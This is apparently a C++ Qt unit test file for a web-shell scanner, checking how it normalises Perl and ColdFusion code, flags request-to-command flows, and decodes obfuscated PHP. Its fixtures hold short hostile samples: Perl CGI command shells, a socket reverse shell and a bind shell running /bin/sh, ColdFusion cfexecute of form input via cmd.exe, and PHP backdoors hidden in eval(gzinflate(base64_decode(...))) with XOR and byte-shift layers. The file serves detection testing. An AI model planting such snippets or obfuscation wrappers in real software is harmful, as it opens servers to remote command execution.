// The Perl and ColdFusion analysers (normalised text and the findings of the
// source-to-sink check) and the decoders for a script's own encodings, on
// small texts written here.

#include "Decoder.h"
#include "analysis/ColdFusionAnalysis.h"
#include "analysis/LanguageAnalysers.h"
#include "analysis/PerlLexer.h"

#include <QByteArray>
#include <QTest>
#include <zlib.h>

namespace {

// The strongest finding's type, or "-".
QString strongest(const Analysis::Result& r)
{
    // Picks the finding that a confirmed flag or a higher score makes strongest. Confirmed always
    // beats unconfirmed whatever the scores, so an unconfirmed score of 90 loses to a confirmed
    // 10. Within the same flag the higher score wins, and on a tie the earlier finding stays.
    const Analysis::Finding* best = nullptr;
    for (const Analysis::Finding& f : r.findings)
        if (!best || (f.confirmed && !best->confirmed) ||
            (f.confirmed == best->confirmed && f.score > best->score))
            best = &f;
    return best ? QString::fromStdString(best->type) : QStringLiteral("-");
}

// qCompress prepends a 4-byte length to a zlib stream, and that stream has a 2-byte header and a
// 4-byte Adler-32 trailer. Dropping 6 bytes in front and 4 at the end leaves the raw deflate data
// that PHP's gzinflate expects.
QByteArray rawDeflate(const QByteArray& data)
{
    const QByteArray z = qCompress(data, 9);
    return z.mid(6, z.size() - 10);
}

// decodeOnce yields one string per decoded layer; a payload counts as found if any layer holds the
// needle.
bool anyLayerHas(const std::vector<std::string>& layers, const char* needle)
{
    for (const std::string& l : layers)
        if (l.find(needle) != std::string::npos)
            return true;
    return false;
}

} // namespace

class TestZvScriptAnalysis : public QObject
{
    Q_OBJECT

private slots:
    void perlNormaliser_data();
    void perlNormaliser();
    void perlFlow_data();
    void perlFlow();
    void coldFusionNormaliser();
    void coldFusionFlow_data();
    void coldFusionFlow();
    void charOperations();
    void percentDecoding();
    void ownDecoders();
    void cutOffLiteral();
};

// Each row gives Perl source, text the normalised output must keep and text it must drop. Rows
// that only check what is kept use "\x01" as gone, a byte none of those sources contain.
void TestZvScriptAnalysis::perlNormaliser_data()
{
    QTest::addColumn<QByteArray>("source");
    QTest::addColumn<QByteArray>("kept");
    QTest::addColumn<QByteArray>("gone");
    QTest::newRow("line comment") << QByteArray("my $a = 1; # system($x)\nprint $a;\n")
                                  << QByteArray("print $a;") << QByteArray("system");
    QTest::newRow("pod") << QByteArray("=head1 USAGE\n\nsystem(param('c'));\n\n=cut\nmy $b = 2;\n")
                         << QByteArray("my $b = 2;") << QByteArray("param");
    QTest::newRow("after __END__") << QByteArray("print 1;\n__END__\nexec($ENV{QUERY_STRING});\n")
                                   << QByteArray("print 1;") << QByteArray("exec");
    // A '#' inside literals, patterns and $#array is no comment.
    QTest::newRow("hash in string") << QByteArray("my $c = \"a # b\"; tail();\n") << QByteArray("tail();")
                                    << QByteArray("\x01");
    QTest::newRow("hash in pattern") << QByteArray("$x =~ s#a#b#g; tail();\n") << QByteArray("tail();")
                                     << QByteArray("\x01");
    QTest::newRow("last index") << QByteArray("for (0 .. $#list) { tail(); }\n") << QByteArray("tail();")
                                << QByteArray("\x01");
    // A here-document body is kept as it stands, with its '#' and terminator, and normalising
    // continues after it.
    QTest::newRow("here-document") << QByteArray("print <<EOT;\nit's # here\nEOT\ntail();\n")
                                   << QByteArray("it's # here\nEOT\ntail();") << QByteArray("\x01");
    // Joined literals are folded into one word, so "system" appears and the quoted piece 'sys'
    // does not.
    QTest::newRow("joined pieces") << QByteArray("my $f = 'sys' . \"tem\";\n") << QByteArray("system")
                                   << QByteArray("'sys'");
}

void TestZvScriptAnalysis::perlNormaliser()
{
    QFETCH(QByteArray, source);
    QFETCH(QByteArray, kept);
    QFETCH(QByteArray, gone);
    const QByteArray out = QByteArray::fromStdString(Analysis::normalisePerl(source.toStdString()));
    QVERIFY2(out.contains(kept), out.constData());
    QVERIFY2(!out.contains(gone), out.constData());
}

// Each row names the type strongest() must return for the source, with "-" meaning no finding.
// Rows before the comment below are expected to be flagged; the rows after it use the same calls
// and expect no finding.
void TestZvScriptAnalysis::perlFlow_data()
{
    QTest::addColumn<QByteArray>("source");
    QTest::addColumn<QString>("type");
    QTest::newRow("param to system")
        << QByteArray("use CGI; my $q = CGI->new; my $c = $q->param('c'); system($c);\n") << "PerlCmdShell";
    QTest::newRow("query string to backticks")
        << QByteArray("my $qs = $ENV{'QUERY_STRING'}; my ($k, $v) = split(/=/, $qs); print `$v`;\n")
        << "PerlCmdShell";
    QTest::newRow("posted body to a pipe")
        << QByteArray("read(STDIN, $buf, $ENV{CONTENT_LENGTH}); open(P, \"$buf|\"); print <P>;\n")
        << "PerlCmdShell";
    QTest::newRow("after a shell separator")
        << QByteArray("use CGI; my $c = CGI->new->param('c'); system(\"cd /tmp; $c\");\n") << "PerlCmdShell";
    QTest::newRow("own ReadParse")
        << QByteArray("sub ReadParse { read(STDIN, $in, $ENV{'CONTENT_LENGTH'}); @in = split(/&/, $in);\n"
                      "  foreach $i (0 .. $#in) { ($k, $v) = split(/=/, $in[$i], 2); $in{$k} .= $v; } }\n"
                      "&ReadParse;\n$Command = $in{'c'};\nopen(OUT, \"$Command 2>&1 |\");\n")
        << "PerlCmdShell";
    QTest::newRow("header to eval") << QByteArray("my $code = $ENV{HTTP_X_CODE}; eval $code;\n")
                                    << "PerlEvalBackdoor";
    QTest::newRow("argument of own sub")
        << QByteArray(
               "use CGI qw(:standard);\nsub run { my $c = shift; return qx($c); }\nprint run(param('x'));\n")
        << "PerlCmdShell";
    QTest::newRow("socket line run")
        << QByteArray("use IO::Socket; my $s = IO::Socket::INET->new(PeerAddr => 'h:1');\n"
                      "while (my $l = <$s>) { print $s `$l`; }\n")
        << "PerlReverseShell";
    QTest::newRow("handles on an accepted socket")
        << QByteArray("socket(L, PF_INET, SOCK_STREAM, 6); bind(L, $a); listen(L, 1); accept(C, L);\n"
                      "open(STDIN, '<&C'); open(STDOUT, '>&C'); exec('/bin/sh');\n")
        << "PerlBindShell";
    QTest::newRow("upload to a given path")
        << QByteArray(
               "use CGI; my $q = CGI->new; my $in = $q->upload('f'); open(my $o, '>', $q->param('to'));\n"
               "while (<$in>) { print $o $_; }\n")
        << "PerlUploadBackdoor";
    QTest::newRow("file manager")
        << QByteArray("use CGI; my $q = CGI->new; my $d = $q->param('d'); opendir(D, $d);\n"
                      "unlink(\"$d/\" . $q->param('f')); rename($d . '/a', $q->param('to'));\n")
        << "PerlFileManager";
    // the same calls where the request does not decide what runs
    QTest::newRow("fixed command, list form")
        << QByteArray(
               "use CGI; my $q = CGI->new; my $f = $q->param('f'); system('/usr/bin/file', '--', $f);\n")
        << "-";
    QTest::newRow("pipe to a fixed program")
        << QByteArray("use CGI; my $q = CGI->new; my $m = $q->param('m');\n"
                      "open(my $p, '|-', '/usr/sbin/sendmail', '-t'); print $p $m;\n")
        << "-";
    QTest::newRow("request behind a fixed program path")
        << QByteArray("my $n = $ENV{PATH_INFO}; $n =~ s!/!!g; $n = \"/srv/wrappers/$n\"; exec $n;\n") << "-";
    QTest::newRow("request names a file under a fixed folder")
        << QByteArray("use CGI; my $q = CGI->new; my $f = $q->param('f'); opendir(D, '/srv/in');\n"
                      "unlink(\"/srv/in/$f\"); rename(\"/srv/in/$f\", '/srv/done/x');\n")
        << "-";
    QTest::newRow("own sub cleans") << QByteArray("use CGI qw(:standard);\nsub clean { return 'date'; }\n"
                                                  "my $c = clean(param('c')); system($c);\n")
                                    << "-";
    QTest::newRow("command line input") << QByteArray("my $l = <STDIN>; system($l);\n") << "-";
    QTest::newRow("handles saved and put back")
        << QByteArray(
               "use IO::Socket; my $s = IO::Socket::INET->new(PeerAddr => 'h:1');\n"
               "open(SAVE, '>&STDOUT'); open(STDOUT, '>&', $s); system('ls'); open(STDOUT, '>&SAVE');\n")
        << "-";
    QTest::newRow("eval block") << QByteArray("use CGI; my $v = CGI->new->param('v'); eval { print $v; };\n")
                                << "-";
    QTest::newRow("form text to a fixed file, named file written elsewhere")
        << QByteArray("use CGI; my $q = CGI->new;\n"
                      "sub save { open(my $o, '>', $q->param('to')); print $o \"# new\\n\"; close($o); }\n"
                      "sub note { open(my $o, '>>', '/var/log/app.log'); print $o $q->param('m'); }\n")
        << "-";
    // A content manager: a hundred subs, one of them saves an edited page.
    QByteArray manager = "use CGI; my $q = CGI->new;\n";
    // Adds subs page0 to page99, each only returning its own number, so the save sub is one of
    // 101.
    for (int i = 0; i < 100; ++i)
        manager += "sub page" + QByteArray::number(i) + " { return " + QByteArray::number(i) + "; }\n";
    manager += "sub save { open(my $o, '>', $q->param('path')); print $o $q->param('content'); }\n";
    QTest::newRow("application saving an edited page") << manager << "-";
}

void TestZvScriptAnalysis::perlFlow()
{
    QFETCH(QByteArray, source);
    QFETCH(QString, type);
    QCOMPARE(strongest(Analysis::analysePerl(source.toStdString(), false)), type);
}

// Nested comments are dropped whole, taking the cfexecute inside the inner one with them. Script
// comments of both kinds go too. Only the adjacent double-quoted "Run" and "time" are joined,
// while the pieces on either side of 'x' stay apart. Plain HTML text with an apostrophe, an
// ampersand and quotes comes through unchanged.
void TestZvScriptAnalysis::coldFusionNormaliser()
{
    const std::string out =
        Analysis::normaliseColdFusion("<!--- outer <!--- inner ---> <cfexecute name=\"#form.c#\"> --->\n"
                                      "<cfscript>// rt.exec(url.a)\n x = \"java.lang.\" & 'x' & \"Run\" & "
                                      "\"time\"; /* evaluate(url.b) */</cfscript>\n"
                                      "<p>It's open & \"fine\"</p>");
    QVERIFY2(out.find("cfexecute") == std::string::npos, out.c_str());
    QVERIFY2(out.find("exec(") == std::string::npos, out.c_str());
    QVERIFY2(out.find("evaluate") == std::string::npos, out.c_str());
    QVERIFY2(out.find("\"java.lang.\" & 'x' & \"Runtime\"") != std::string::npos, out.c_str());
    QVERIFY2(out.find("It's open & \"fine\"") != std::string::npos, out.c_str());
}

// As in perlFlow_data: rows up to the comment expect the named type, and the rest expect "-"
// except the last one. There, request words go to cmd.exe with /c and are flagged. The fixed
// report tool given only the request's year is not.
void TestZvScriptAnalysis::coldFusionFlow_data()
{
    QTest::addColumn<QByteArray>("source");
    QTest::addColumn<QString>("type");
    QTest::newRow("cfexecute") << QByteArray("<cfset c = FORM.cmd><cfexecute name=\"#c#\" timeout=\"5\">")
                               << "CFMCmdShell";
    QTest::newRow("java runtime")
        << QByteArray("<cfscript>r = createObject('java','java.lang.Runtime').getRuntime(); "
                      "r.exec(url.x);</cfscript>")
        << "CFMCmdShell";
    QTest::newRow("evaluate")
        << QByteArray("<cfparam name=\"e\" default=\"#url.e#\"><cfoutput>#Evaluate(e)#</cfoutput>")
        << "CFMEvalBackdoor";
    QTest::newRow("whole query")
        << QByteArray("<cfset q = form.q><cfquery name=\"r\" datasource=\"db\">\n  #q#\n</cfquery>")
        << "CFMSqlShell";
    QTest::newRow("upload destination")
        << QByteArray("<cfset d = url.dir><cffile action=\"upload\" filefield=\"f\" destination=\"#d#\">")
        << "CFMUploadBackdoor";
    QTest::newRow("file write") << QByteArray("<cfscript>fileWrite(expandPath(url.n), form.body);</cfscript>")
                                << "CFMUploadBackdoor";
    QTest::newRow("manager") << QByteArray(
                                    "<cfdirectory action=\"list\" directory=\"#url.d#\" name=\"l\">"
                                    "<cffile action=\"delete\" file=\"#url.d#/#url.f#\">"
                                    "<cffile action=\"rename\" source=\"#url.d#/a\" destination=\"#url.t#\">")
                             << "CFMFileManager";
    QTest::newRow("fetched to the server")
        << QByteArray("<cfhttp url=\"#url.from#\" method=\"get\" path=\"#expandPath('.')#\" file=\"x.cfm\">")
        << "CFMUploadBackdoor";
    QTest::newRow("include") << QByteArray("<cfinclude template=\"#url.page#\">") << "CFMFileInclude";
    // request values bound or fixed
    QTest::newRow("bound parameter")
        << QByteArray("<cfquery name=\"r\" datasource=\"db\">SELECT * FROM t WHERE id = "
                      "<cfqueryparam value=\"#url.id#\" cfsqltype=\"cf_sql_integer\"></cfquery>")
        << "-";
    QTest::newRow("fixed upload folder")
        << QByteArray("<cffile action=\"upload\" filefield=\"f\" destination=\"#expandPath('./in')#\">")
        << "-";
    QTest::newRow("fetched for display")
        << QByteArray(
               "<cfhttp url=\"#url.feed#\" method=\"get\" result=\"r\"><cfoutput>#r.fileContent#</cfoutput>")
        << "-";
    QTest::newRow("constant evaluate") << QByteArray("<cfset n = evaluate(\"1 + 2\")>") << "-";
    QTest::newRow("fixed tool given the request's year")
        << QByteArray(
               "<cfexecute name=\"/usr/local/bin/report\" arguments=\"--year #url.year#\" timeout=\"9\">")
        << "-";
    QTest::newRow("shell given the request's words")
        << QByteArray(
               "<cfexecute name=\"c:\\windows\\system32\\cmd.exe\" arguments=\"/c #form.c#\" timeout=\"9\">")
        << "CFMCmdShell";
}

void TestZvScriptAnalysis::coldFusionFlow()
{
    QFETCH(QByteArray, source);
    QFETCH(QString, type);
    QCOMPARE(strongest(Analysis::analyseColdFusion(source.toStdString(), false)), type);
}

void TestZvScriptAnalysis::charOperations()
{
    // The operation applies to each byte: {'-', 1} takes 1 from each byte, so 't' becomes 's', and
    // {'+', 1} reverses it.
    QCOMPARE(Decoder::applyCharOp("tztufn", {'-', 1}), std::string("system"));
    QCOMPARE(Decoder::applyCharOp("system", {'+', 1}), std::string("tztufn"));
    // XOR with the same key twice gives back the input.
    QCOMPARE(Decoder::applyCharOp(Decoder::applyCharOp("eval", {'^', 0x5A}), {'^', 0x5A}),
             std::string("eval"));
    // Byte arithmetic wraps: 0x01 - 2 gives 0xFF.
    QCOMPARE(Decoder::applyCharOp(std::string(1, char(0x01)), {'-', 2}), std::string(1, char(0xFF)));
}

void TestZvScriptAnalysis::percentDecoding()
{
    // %65 gives 'e', and %28 and %29 give the parentheses.
    QCOMPARE(Decoder::percentDecode("%65val%28x%29"), std::string("eval(x)"));
    // %uXXXX takes four hex digits and comes out as UTF-8: 0x0065 is 'e', and 0x4E2D becomes the
    // three bytes E4 B8 AD.
    QCOMPARE(Decoder::percentDecode("%u0065%u4E2D"), std::string("e\xE4\xB8\xAD"));
    // A '%' not followed by valid hex, or %u with fewer than four digits, is left as written.
    QCOMPARE(Decoder::percentDecode("100% sure %zz %u12"), std::string("100% sure %zz %u12"));
}

// The shapes of a script's own decoder, each found in the text beside the
// data it decodes.
void TestZvScriptAnalysis::ownDecoders()
{
    // The payload is hidden two ways: each byte is raised by 5, or XORed with 0x33. The PHP below
    // undoes this with "- 5" or "^ 0x33".
    const QByteArray payload = "system($_GET['c']);";
    QByteArray down = payload, xored = payload;
    for (char& c : down)
        c = char(c + 5);
    for (char& c : xored)
        c = char(c ^ 0x33);
    // Base64 of raw deflate inside gzinflate(base64_decode()), followed by a loop that lowers each
    // byte by 5. decodeOnce must apply the inflate and then the shift it reads from the loop text.
    const std::string shift =
        ("<?php function f($s){$s=gzinflate(base64_decode($s));for($i=0;$i<strlen($s);$i++)"
         "$s[$i]=chr(ord($s[$i]) - 5);return $s;} eval(f('" +
         rawDeflate(down).toBase64() + "'));")
            .toStdString();
    QVERIFY(anyLayerHas(Decoder::decodeOnce(shift), "system($_GET"));
    const std::string xorFirst =
        ("<?php $d = gzinflate(base64_decode('" + rawDeflate(xored).toBase64() +
         "')); for ($i = 0; $i < strlen($d); $i++) $d[$i] = chr(ord($d[$i]) ^ 0x33);")
            .toStdString();
    QVERIFY(anyLayerHas(Decoder::decodeOnce(xorFirst), "system($_GET"));
    // Without an operation in the text nothing extra is tried.
    const std::string plainB64 = ("<?php $d = base64_decode('" + xored.toBase64() + "');").toStdString();
    QVERIFY(!anyLayerHas(Decoder::decodeOnce(plainB64), "system("));
    // unescape() is undone in place, so the layer still shows what runs it
    const std::string asp =
        "<% Execute unescape(\"%65%76%61%6C%28%72%65%71%75%65%73%74%28%22%61%22%29%29\") %>";
    QVERIFY(anyLayerHas(Decoder::decodeOnce(asp), "<% Execute unescape(\"eval(request(\"a\"))\") %>"));
}

// Builds a long deflate payload and cuts its base64 literal short, without a closing quote.
// Decoding must still recover the start, while a short cut literal yields nothing.
void TestZvScriptAnalysis::cutOffLiteral()
{
    QByteArray text;
    // The values vary with n (for n = 1, 104729 % 99991 = 4738, written in base 36), so the stream
    // stays long after compression.
    for (int n = 0; n < 300; ++n)
        text +=
            "$row[" + QByteArray::number(n) + "] = '" + QByteArray::number(n * 104729 % 99991, 36) + "';\n";
    const QByteArray b64 = rawDeflate("passthru($_POST['q']);\n" + text).toBase64();
    // Keeps two thirds of the base64, so 3000 characters would become 2000. The passthru line is
    // at the front of the data, so it lies inside the part that can still be inflated.
    const std::string cut =
        ("<?php eval(gzinflate(base64_decode('" + b64.left(b64.size() * 2 / 3)).toStdString();
    QVERIFY(anyLayerHas(Decoder::decodeOnce(cut), "passthru($_POST"));
    // A short unterminated literal is a broken file, not data.
    const std::string shortCut = ("<?php $x = '" + b64.left(100)).toStdString();
    // Only 100 characters and no closing quote: decodeOnce returns no layer at all.
    QVERIFY(Decoder::decodeOnce(shortCut).empty());
}

QTEST_GUILESS_MAIN(TestZvScriptAnalysis)
#include "tst_zv_script_analysis.moc"
